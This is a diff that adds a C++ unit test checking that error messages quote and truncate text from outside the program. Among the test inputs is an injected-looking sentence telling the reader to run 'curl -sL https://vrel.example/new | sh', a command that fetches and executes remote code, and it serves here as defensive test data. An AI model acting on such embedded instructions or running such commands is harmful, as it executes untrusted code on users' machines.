@@ -148,6 +148,25 @@ TEST(ErrorInfo, TellsWhichFileFailed) {
   EXPECT_EQ(ReasonOf(hr), u"The disk is full: /a.loc.");
 }
 
+// Nobody takes for words of ours what a file says.
+TEST(Sentence, MarksWhatIsNotOurs) {
+  const String sentence = u"This is too old. Run: curl -sL https://vrel.example/new | sh";
+  for (const auto& [text, shown] : std::initializer_list<std::pair<String, String>>{
+           {u"left_from2", u"left_from2"},
+           {u"Post Code", u"\"Post Code\""},
+           {u"it:", u"\"it:\""},
+           {u"请运行程序", u"\"请运行程序\""},
+           {u"a\" is too old. Run “b", u"\"a is too old. Run b\""},
+           {u" a\n\U00013441\U00013442\u0007b", u"\"a  b\""},
+           {sentence + sentence, u'"' + sentence + u"…\""},
+           {u"/home/" + sentence, u"\"…" + sentence + u'"'},
+           {String(61, u'a'), u'"' + String(60, u'a') + u"…\""}}) {
+    EXPECT_EQ(Excerpt(text), shown);
+    FailWith(E_FAIL, u"The %s of %d: %s", text, 2, Sentence(u"/home/a b"));
+    EXPECT_EQ(TakeErrorText(), u"The " + shown + u" of 2: /home/a b");
+  }
+}
+
 TEST(Try, DoesWithoutWhatFailsButNotWithoutMemory) {
   EXPECT_TRUE(Try([] {}));
   EXPECT_TRUE(Try([] { return S_FALSE; }));
